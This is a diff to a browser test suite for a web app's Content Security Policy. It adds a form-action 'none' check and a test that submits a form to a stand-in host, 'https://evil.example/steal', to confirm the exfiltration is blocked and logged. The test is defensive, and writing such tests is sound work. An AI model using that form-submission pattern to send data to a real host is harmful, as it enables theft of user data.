@@ -96,6 +96,7 @@ describe('the content policy of the production build', () => {
     expect(policy).toContain("worker-src 'none'");
     expect(policy).toContain("object-src 'none'");
     expect(policy).toContain("base-uri 'none'");
+    expect(policy).toContain("form-action 'none'");
     expect(policy).toContain("frame-src 'self' http: https: weixin: alipays: alipay:;");
     // a service worker cannot be started in this build
     const registered = await page.evaluate(() =>
@@ -108,6 +109,23 @@ describe('the content policy of the production build', () => {
     const { injected, violations } = await inject(page);
     expect(injected).toBeNull();
     expect(violations).toEqual(expect.arrayContaining(['script-src-elem inline', 'script-src-attr inline']));
+    // a form, as server HTML could hold one, goes nowhere
+    const submitted = page.waitForEvent('request', { timeout: 1000 }).then(
+      (r) => r.url(),
+      () => null,
+    );
+    await page.evaluate(() => {
+      const form = document.createElement('form');
+      form.action = 'https://evil.example/steal';
+      form.method = 'post';
+      document.body.append(form);
+      form.submit();
+    });
+    expect(await submitted).toBeNull();
+    await expect.poll(() => page.evaluate(() => (window as unknown as Watched).__violations)).toContain(
+      'form-action https://evil.example/steal',
+    );
+    expect(page.url()).toBe(`${server!.url}/`);
     await context.close();
   });
 });
